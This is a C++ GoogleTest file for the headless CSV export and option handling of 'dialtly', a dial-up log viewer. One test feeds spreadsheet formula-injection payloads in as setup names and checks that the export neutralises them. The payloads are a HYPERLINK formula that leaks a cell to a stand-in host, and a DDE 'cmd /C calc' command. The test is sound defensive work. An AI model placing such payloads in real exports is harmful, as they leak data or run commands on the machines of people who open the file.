// `dialtly --csv FILE` as a script runs it: no display, the date settings of the program
// directory, the CSV on standard output.
#include <gtest/gtest.h>

#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QProcessEnvironment>
#include <string>
#include <vector>

#include "log/log_record.h"

#include "tests/support/temp_dir.h"

namespace dialtally {
namespace {

const std::filesystem::path kData = DIALTALLY_TEST_DATA;

struct ViewerRun {
    int exitCode;
    std::string out;
    std::string err;
};

ViewerRun Viewer(const QStringList& arguments, const std::filesystem::path& home) {
    QProcess process;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.remove("DISPLAY");
    env.remove("WAYLAND_DISPLAY");
    env.remove("QT_QPA_PLATFORM");
    env.insert("DIALTALLY_HOME", QString::fromStdString(home.string()));
    process.setProcessEnvironment(env);
    process.start(DIALTALLY_VIEWER, arguments);
    process.waitForFinished(30000);
    return {process.exitCode(), process.readAllStandardOutput().toStdString(),
            process.readAllStandardError().toStdString()};
}

TEST(CsvMode, WritesEveryRecordOfTheFileWithoutADisplay) {
    TempDir home;
    WriteFile(home.path() / "win.ini", "[Intl]\nsDate=.\nsShortDate=dd/MM/yy\n");
    const ViewerRun run =
        Viewer({"--csv", QString::fromStdString((kData / "sample.log").string())}, home.path());
    EXPECT_EQ(run.exitCode, 0) << run.err;
    EXPECT_EQ(run.out, ReadFile(kData / "sample.csv"));
    EXPECT_NE(run.err.find("1 record(s) could not be read, the first at line 5"), std::string::npos)
        << run.err;
}

// The fixture's rows with their traffic fields empty.
std::string WithoutTraffic(const std::string& csv) {
    std::string out;
    size_t start = 0;
    for (size_t end = csv.find("\r\n"); end != std::string::npos; end = csv.find("\r\n", start)) {
        const std::string line = csv.substr(start, end - start);
        const size_t sent = line.rfind(',');
        const size_t received = line.rfind(',', sent - 1);
        out += start == 0 ? line : line.substr(0, received) + ",,";
        out += "\r\n";
        start = end + 2;
    }
    return out;
}

TEST(CsvMode, WithoutAFileReadsTheProgramDirectorysLogsAndAMissingFileFails) {
    TempDir home;
    WriteFile(home.path() / "win.ini", "[Intl]\nsDate=.\nsShortDate=dd/MM/yy\n");
    WriteFile(home.path() / "DQX10_02.LOG", ReadFile(kData / "sample.log"));
    // Without its traffic file the log reads as before, the traffic fields empty.
    const ViewerRun all = Viewer({"--csv"}, home.path());
    EXPECT_EQ(all.exitCode, 0) << all.err;
    EXPECT_EQ(all.out, WithoutTraffic(ReadFile(kData / "sample.csv")));
    // A traffic file that is no file is refused without a wait and spoils nothing.
    std::filesystem::create_directory(home.path() / "DQX10_02.LOG.TRAFFIC");
    const ViewerRun refused = Viewer({"--csv"}, home.path());
    EXPECT_EQ(refused.exitCode, 0) << refused.err;
    EXPECT_EQ(refused.out, all.out);

    const ViewerRun missing = Viewer({"--csv", "/nonexistent/DQX10.LOG"}, home.path());
    EXPECT_EQ(missing.exitCode, 1);
    EXPECT_NE(missing.err.find("cannot read /nonexistent/DQX10.LOG"), std::string::npos);
    EXPECT_EQ(missing.out, "");
}

// The rows of the CSV file `csv` as Python's csv module reads them.
std::vector<std::vector<std::string>> RowsReadByPython(const std::filesystem::path& csv) {
    QProcess python;
    python.start(PYTHON3, {CSV_ROWS, QString::fromStdString(csv.string())});
    python.waitForFinished(30000);
    EXPECT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();
    std::vector<std::vector<std::string>> rows;
    for (const QJsonValue& row : QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
        rows.emplace_back();
        for (const QJsonValue& cell : row.toArray()) {
            rows.back().push_back(cell.toString().toStdString());
        }
    }
    return rows;
}

// Setups named like formulas: a spreadsheet opening the export shows the names as text, and
// the numbers, negative ones too, stay numbers.
TEST(CsvMode, ATitleASpreadsheetWouldRunIsExportedAsText) {
    TempDir home;
    WriteFile(home.path() / "win.ini", "[Intl]\nsDate=.\nsShortDate=dd/MM/yy\n");
    const DateStyle style = MakeDateStyle(".", "dd/MM/yy");
    const std::vector<std::string> titles = {
        "=HYPERLINK(\"http://x.invalid/?\"&A1,\"Prices\")",
        "+1+cmd|' /C calc'!A0",
        "-2+3",
        "@SUM(A1:A9)",
        "\tTabbed",
        "Plain ISP",
    };
    std::string log;
    for (const std::string& title : titles) {
        LogRecordValues record{.now = {.year = 126, .month = 11, .mday = 1, .hour = 8},
                               .setupName = title,
                               .session = 36000,
                               .total = -18000,
                               .today = 36000,
                               .calls = -3};
        log += FormatLogRecord(1, 255, style, record);
    }
    WriteFile(home.path() / "DQX10.LOG", log);
    const ViewerRun run = Viewer({"--csv"}, home.path());
    ASSERT_EQ(run.exitCode, 0) << run.err;
    const auto csv = home.path() / "export.csv";
    WriteFile(csv, run.out);

    const auto rows = RowsReadByPython(csv);
    ASSERT_EQ(rows.size(), titles.size() + 1) << run.out;
    for (size_t i = 0; i < titles.size(); ++i) {
        SCOPED_TRACE(titles[i]);
        const auto& row = rows[i + 1];
        ASSERT_EQ(row.size(), 11U);
        const bool formulaLike = i + 1 < titles.size();
        EXPECT_EQ(row[3], (formulaLike ? "'" : "") + titles[i]);
        EXPECT_EQ(row[4], "3600");
        EXPECT_EQ(row[5], "-1800");
        EXPECT_EQ(row[8], "-3");
    }
}

TEST(ViewerOptions, AnUnknownOptionIsRefusedAndQtsOwnAreNot) {
    TempDir home;
    for (const QStringList& arguments : {QStringList{"--bogus"}, QStringList{"--csv", "-x"}}) {
        SCOPED_TRACE(arguments.join(' ').toStdString());
        const ViewerRun run = Viewer(arguments, home.path());
        EXPECT_EQ(run.exitCode, 2);
        EXPECT_EQ(run.out, "");
        EXPECT_EQ(run.err.rfind("dialtly: unknown option " + arguments.last().toStdString(), 0), 0)
            << run.err;
        EXPECT_NE(run.err.find("\nUsage: dialtly"), std::string::npos) << run.err;
    }
    // Qt's options are Qt's, not log files.
    const ViewerRun styled = Viewer({"-style", "Fusion", "--csv"}, home.path());
    EXPECT_EQ(styled.exitCode, 0) << styled.err;
    EXPECT_EQ(styled.err, "");
}

TEST(ViewerOptions, WithoutADisplayTheWindowSaysSoAndEnds) {
    TempDir home;
    const ViewerRun run = Viewer({}, home.path());
    EXPECT_EQ(run.exitCode, 1);
    EXPECT_EQ(run.err, "dialtly: no display: set DISPLAY or WAYLAND_DISPLAY\n");
    EXPECT_EQ(run.out, "");
}

}  // namespace
}  // namespace dialtally
